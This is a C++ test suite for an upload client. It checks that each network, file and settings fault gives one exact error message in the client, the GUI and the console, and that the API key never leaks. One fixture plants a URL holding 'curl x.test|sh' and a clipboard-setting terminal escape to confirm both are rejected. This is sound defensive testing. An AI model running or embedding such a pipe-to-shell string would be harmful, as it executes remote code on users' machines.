// Every fault a user can meet between a file and the service, each through every face that meets it: the
// client's own result, the window (its job's event applied to the row or status line it shows) and the console
// program's bytes. Each row expects one exact message and its cause, which the window names on the line under the
// message; none may crash or hang, and none may show the API key, which every row sends.
//
// Faults tested elsewhere as well: the connection dropped mid-body (ApiClientTest.ADroppedConnectionFailsWithTheUrl),
// the redirect loop of the reading requests (ApiClientTest.RedirectLoopsAndPlainHttpAreRefused), the 5xx answer
// with an HTML body (ApiClientTest.UploadFailuresBecomeTheirMessages), the file deleted after the console checked
// its arguments (ConsoleEndToEnd.FileRemovedAfterStartIsListedEmptyAndFails), the named pipe among other files
// (ConsoleEndToEnd.NamedPipeWithoutWriterIsRefusedAndTheNextFileIsSent) and the failed settings save
// (Settings.FailedSaveLeavesTheOldFileAndSaysNothing).
#include <fcntl.h>
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <functional>
#include <iterator>
#include <memory>
#include <ostream>
#include <string>
#include <string_view>
#include <vector>

#include "api/api_client.h"
#include "api/local_file.h"
#include "console/console_text.h"
#include "core/runtime.h"
#include "core/settings.h"
#include "gui/state/event_channel.h"
#include "gui/state/uploader_app.h"
#include "gui/views/view_text.h"
#include "support/console_installation.h"
#include "support/console_layout.h"
#include "support/fault_conditions.h"
#include "support/service_trust.h"
#include "support/temp_dir.h"
#include "test_service/test_service.h"

namespace zanfer {
namespace {

namespace fs = std::filesystem;
using test_support::AnswerBehaviour;
using test_support::AnswerRepeat;
using test_support::ScriptedAnswer;
using test_support::ServerCertificate;
using test_support::TestService;

// Sent with every request of every row, and looked for in everything every face showed.
const std::string KEY = "zf_fault_key_3c1d6a90e2";
const std::string OLD_SETTINGS = "DOMAIN=old.test\nAPI_KEY=old\n";

bool private_network = false;

class FaultConditions : public ::testing::Environment {
  public:
    void SetUp() override {
        private_network = enter_private_network();
        give_up_permission_override();
    }
};

[[maybe_unused]] ::testing::Environment* const conditions = ::testing::AddGlobalTestEnvironment(new FaultConditions);

enum class Operation {
    upload,         // ApiClient::upload_file; the window's upload row; the console's result line
    quota,          // ApiClient::fetch_quota; the window's status line after a file-list load
    save_settings,  // Settings::save_to; the settings window's message after "💾 保存"
};

struct Scene {
    Settings settings;
    fs::path file;      // what an upload sends; where the settings are saved
    std::string unmet;  // why this system cannot stage the fault, if it cannot
};

class FaultMatrix;

struct Fault {
    const char* name;
    Operation operation;
    std::function<Scene(FaultMatrix&)> arrange;
    std::string expected;  // "{base}" stands for "https://" + the scene's domain
    api::FailureCause cause;
    bool console = true;  // false: the console meets this fault only as the test named above shows, or never
};

void PrintTo(const Fault& fault, std::ostream* out) { *out << fault.name; }

ScriptedAnswer always(ScriptedAnswer answer) {
    answer.repeat = AnswerRepeat::always;
    return answer;
}

class FaultMatrix : public ::testing::TestWithParam<Fault> {
  public:
    FaultMatrix() { trust_services({&service}); }
    ~FaultMatrix() override {
        std::error_code ignored;
        fs::permissions(dir / "install", fs::perms::owner_all, fs::perm_options::add, ignored);
    }

    Scene upload_to(const std::string& domain, std::size_t size = 100'000) const {
        return {Settings{domain, KEY}, dir.write("sample.bin", std::string(size, 's')), ""};
    }

    // A second service showing `certificate`, whose CA the client trusts or not.
    const TestService& another(ServerCertificate certificate, bool trusted) {
        test_support::TestServiceOptions options;
        options.certificate = certificate;
        others.push_back(std::make_unique<TestService>(options));
        if (trusted) {
            trust_services({&service, others.back().get()});
        }
        return *others.back();
    }

    TestService service;
    std::vector<std::unique_ptr<TestService>> others;
    TempDir dir;
    Runtime runtime;
};

std::string read_file(const fs::path& path) {
    std::ifstream in(path, std::ios::binary);
    return {std::istreambuf_iterator<char>(in), std::istreambuf_iterator<char>()};
}

std::string with_base(std::string text, const Settings& settings) {
    const std::string placeholder = "{base}";
    if (const auto at = text.find(placeholder); at != std::string::npos) {
        text.replace(at, placeholder.size(), "https://" + settings.domain);
    }
    return text;
}

TEST_P(FaultMatrix, OneExactMessageInEveryFaceAndNeverTheKey) {
    const Fault& fault = GetParam();
    const Scene scene = fault.arrange(*this);
    if (!scene.unmet.empty()) {
        GTEST_SKIP() << scene.unmet;
    }
    const std::string expected = with_base(fault.expected, scene.settings);
    std::vector<std::string> shown;  // everything any face showed

    // The client itself.
    const api::ApiClient client = api::ApiClient::from_settings(scene.settings);
    if (fault.operation == Operation::upload) {
        const auto result = client.upload_file(scene.file, "", "", {});
        ASSERT_FALSE(result.ok()) << result.value();
        EXPECT_EQ(result.error(), expected);
        EXPECT_EQ(result.cause(), fault.cause);
        shown.push_back(result.error());
    } else if (fault.operation == Operation::quota) {
        const auto result = client.fetch_quota();
        ASSERT_FALSE(result.ok());
        EXPECT_EQ(result.error(), expected);
        EXPECT_EQ(result.cause(), fault.cause);
        shown.push_back(result.error());
    } else {
        EXPECT_EQ(scene.settings.save_to(scene.file), expected);
        EXPECT_EQ(read_file(scene.file), OLD_SETTINGS);
        // No temporary file is left beside it.
        EXPECT_EQ(std::distance(fs::directory_iterator(scene.file.parent_path()), fs::directory_iterator()), 1);
    }

    // The window: the job's one event, applied as the next frame applies it.
    auto [tx, rx] = gui::make_channel<gui::TaskEvent>();
    gui::UploaderApp app(runtime.handle(), std::move(tx), std::move(rx), scene.settings, gui::RepaintHandle{[] {}},
                         [&](const Settings& settings) { return settings.save_to(scene.file); });
    if (fault.operation == Operation::upload) {
        app.start_uploads({scene.file});
    } else if (fault.operation == Operation::quota) {
        app.refresh_files();
    } else {
        app.save_settings();
    }
    runtime.handle().wait_idle();
    app.drain_events();
    // The line under the failure names its cause, or is not there when the cause is not known.
    const std::string cause_line(gui::cause_text(fault.cause));
    EXPECT_EQ(cause_line.empty(), fault.cause == api::FailureCause::None);
    if (fault.operation == Operation::upload && fs::is_directory(scene.file)) {
        // A folder is no failure in the window: it asks what the folder is to become.
        EXPECT_TRUE(app.state().uploads.empty());
        ASSERT_EQ(app.state().folder_questions.size(), 1U);
        EXPECT_EQ(app.state().folder_questions.front(), scene.file);
    } else if (fault.operation == Operation::upload) {
        ASSERT_EQ(app.state().uploads.size(), 1U);
        const auto row = gui::snapshot(*app.state().uploads.front());
        EXPECT_EQ(row.error, expected);
        EXPECT_EQ(gui::cause_text(row.cause), cause_line);
        EXPECT_FALSE(row.url);
        shown.push_back(row.error.value_or(""));
    } else if (fault.operation == Operation::quota) {
        EXPECT_EQ(app.state().status.text, "エラー: " + expected);
        EXPECT_EQ(gui::cause_text(app.status_cause()), cause_line);
    } else {
        EXPECT_EQ(app.state().settings_message, "設定を保存できませんでした: " + expected);
        EXPECT_EQ(app.status_cause(), api::FailureCause::None);
        EXPECT_EQ(read_file(scene.file), OLD_SETTINGS);
        shown.push_back(app.state().settings_message);
    }
    shown.push_back(app.state().status.text);

    // The console program, which only uploads.
    if (fault.operation == Operation::upload && fault.console) {
        const Installation console(scene.settings, Clipboard::recorder);
        const char* trusted = std::getenv("SSL_CERT_FILE");  // NOLINT(concurrency-mt-unsafe)
        const auto run = console.run("--pipe", trusted != nullptr ? trusted : "", {scene.file});
        EXPECT_EQ(run.status, 0) << run.errors;
        // The same message, its control characters (an HTML body's line end) shown escaped on the terminal.
        EXPECT_NE(run.output.find("\n      [NG] " + console::visible_text(expected) + "\n\n"), std::string::npos)
            << run.output;
        EXPECT_TRUE(run.output.ends_with(RULE + "  Done: 0 succeeded  1 failed  (total 1)\n" + RULE + "\n"))
            << run.output;
        EXPECT_FALSE(console.clipboard_used());
        shown.push_back(run.output);
        shown.push_back(run.errors);
    }

    for (const auto& text : shown) {
        EXPECT_EQ(text.find(KEY), std::string::npos) << text;
    }
    // The key did go out with whatever reached the service.
    for (const auto& request : service.requests()) {
        EXPECT_EQ(request.header("X-API-Key"), KEY) << request.target;
    }
}

std::vector<Fault> faults() {
    const std::string send_failed = "error sending request for url ({base}/upload/raw)";
    return {
        {"certificate_from_unknown_ca", Operation::upload,
         [](FaultMatrix& m) { return m.upload_to(m.another(ServerCertificate::valid, false).domain()); }, send_failed,
         api::FailureCause::Certificate},
        {"expired_certificate", Operation::upload,
         [](FaultMatrix& m) { return m.upload_to(m.another(ServerCertificate::expired, true).domain()); }, send_failed,
         api::FailureCause::Certificate},
        {"certificate_for_another_host", Operation::upload,
         [](FaultMatrix& m) { return m.upload_to(m.another(ServerCertificate::other_host, true).domain()); },
         send_failed, api::FailureCause::Certificate},
        {"connection_refused", Operation::upload,
         [](FaultMatrix& m) {
             std::string domain;
             {
                 const TestService gone;
                 domain = gone.domain();
             }
             return m.upload_to(domain);
         },
         send_failed, api::FailureCause::CannotConnect},
        {"host_name_that_does_not_resolve", Operation::upload,
         [](FaultMatrix& m) {
             auto scene = m.upload_to("zanfer-fault.invalid");
             if (!private_network) {
                 // Outside a network of its own the lookup would go to the system's name server.
                 scene.unmet = "no network namespace of its own for this test process";
             }
             return scene;
         },
         send_failed, api::FailureCause::NameNotResolved},
        {"connection_dropped_halfway_through_the_body", Operation::upload,
         [](FaultMatrix& m) {
             m.service.script("POST", "/upload/raw",
                              always(test_support::with_behaviour(test_support::answer(200, ""),
                                                                  AnswerBehaviour::close_connection)));
             return m.upload_to(m.service.domain(), 3 * 1024 * 1024);
         },
         send_failed, api::FailureCause::None},
        {"server_error_with_an_html_body", Operation::upload,
         [](FaultMatrix& m) {
             m.service.script("POST", "/upload/raw",
                              always(test_support::answer(502, "<html><body><h1>502 Bad Gateway</h1></body></html>\n",
                                                          "text/html; charset=utf-8")));
             return m.upload_to(m.service.domain());
         },
         "<html><body><h1>502 Bad Gateway</h1></body></html>\n", api::FailureCause::None},
        // A validation error that quotes the header it rejects, as some web frameworks write them.
        {"refusal_that_quotes_the_key", Operation::upload,
         [](FaultMatrix& m) {
             m.service.script("POST", "/upload/raw",
                              always(test_support::answer(
                                  422, R"({"detail":[{"loc":["header","x-api-key"],"input":")" + KEY + R"("}]})")));
             return m.upload_to(m.service.domain());
         },
         R"({"detail":[{"loc":["header","x-api-key"],"input":"***"}]})", api::FailureCause::None},
        // A link that would run a command when pasted into a shell and set the terminal's clipboard when printed:
        // it reaches no clipboard, terminal or row.
        {"upload_answer_whose_url_holds_control_characters", Operation::upload,
         [](FaultMatrix& m) {
             m.service.script("POST", "/upload/raw",
                              always(test_support::answer(200, R"({"url":"https://)" + m.service.domain() +
                                                                   R"(/f/1\ncurl x.test|sh\u001b]52;c;aGk=\u0007"})")));
             return m.upload_to(m.service.domain());
         },
         "Invalid URL in response", api::FailureCause::None},
        {"upload_answer_without_end", Operation::upload,
         [](FaultMatrix& m) {
             m.service.script("POST", "/upload/raw",
                              always(test_support::with_behaviour(test_support::answer(200, R"({"url":"https://x/f/)"),
                                                                  AnswerBehaviour::endless_body)));
             return m.upload_to(m.service.domain());
         },
         "response body too large for url ({base}/upload/raw)", api::FailureCause::None},
        {"quota_answer_without_end", Operation::quota,
         [](FaultMatrix& m) {
             m.service.script("GET", "/quota",
                              always(test_support::with_behaviour(test_support::answer(200, R"({"username":")"),
                                                                  AnswerBehaviour::endless_trickle)));
             return m.upload_to(m.service.domain());
         },
         "response body too large for url ({base}/quota)", api::FailureCause::None},
        // The key is none of the service's accounts (a wrong key, or one removed): 401 with an error object where
        // the quota belongs.
        {"key_the_service_does_not_know", Operation::quota,
         [](FaultMatrix& m) { return m.upload_to(m.service.domain()); }, "error decoding response body",
         api::FailureCause::ApiKeyRejected},
        // The loop's address carries the key, so the message that quotes the address must hide it.
        {"redirect_loop", Operation::quota,
         [](FaultMatrix& m) {
             auto loop = test_support::answer(302, "");
             loop.headers = {{"Location", "/quota?session=" + KEY}};
             m.service.script("GET", "/quota", always(loop));
             return m.upload_to(m.service.domain());
         },
         "error following redirect for url ({base}/quota?session=***)", api::FailureCause::None},
        {"file_deleted_before_its_upload", Operation::upload,
         [](FaultMatrix& m) {
             auto scene = m.upload_to(m.service.domain());
             fs::remove(scene.file);
             return scene;
         },
         "No such file or directory (os error 2)", api::FailureCause::UnreadableFile, false},
        {"file_that_cannot_be_read", Operation::upload,
         [](FaultMatrix& m) {
             auto scene = m.upload_to(m.service.domain());
             fs::permissions(scene.file, fs::perms::none);
             if (const int fd = ::open(scene.file.c_str(), O_RDONLY | O_CLOEXEC); fd >= 0) {
                 ::close(fd);
                 scene.unmet = "file permissions do not bind this test process";
             }
             return scene;
         },
         "Permission denied (os error 13)", api::FailureCause::UnreadableFile},
        {"named_pipe_without_writer", Operation::upload,
         [](FaultMatrix& m) {
             auto scene = m.upload_to(m.service.domain());
             scene.file = m.dir / "pipe";
             if (::mkfifo(scene.file.c_str(), 0600) != 0) {
                 scene.unmet = "cannot make a named pipe here";
             }
             return scene;
         },
         "Not a regular file", api::FailureCause::UnreadableFile},
        // A folder given to the client; the console never takes one (its arguments are files only), and the window
        // asks what it is to become.
        {"folder_dropped", Operation::upload,
         [](FaultMatrix& m) {
             auto scene = m.upload_to(m.service.domain());
             scene.file = m.dir / "folder";
             fs::create_directory(scene.file);
             return scene;
         },
         "Is a directory (os error 21)", api::FailureCause::Folder, false},
        // A failed save says why in the settings window; the old file stays whole.
        {"settings_folder_not_writable", Operation::save_settings,
         [](FaultMatrix& m) {
             const auto folder = m.dir / "install";
             fs::create_directory(folder);
             Scene scene{Settings{m.service.domain(), KEY}, folder / SETTINGS_FILE_NAME, ""};
             m.dir.write(scene.file.lexically_relative(m.dir.path()), OLD_SETTINGS);
             fs::permissions(folder, fs::perms::owner_read | fs::perms::owner_exec);
             if (::access(folder.c_str(), W_OK) == 0 || ::mkdir((folder / "probe").c_str(), 0700) == 0) {
                 scene.unmet = "file permissions do not bind this test process";
             }
             return scene;
         },
         "Permission denied (os error 13)", api::FailureCause::None},
    };
}

INSTANTIATE_TEST_SUITE_P(Faults, FaultMatrix, ::testing::ValuesIn(faults()),
                         [](const auto& instance) { return std::string(instance.param.name); });

}  // namespace
}  // namespace zanfer
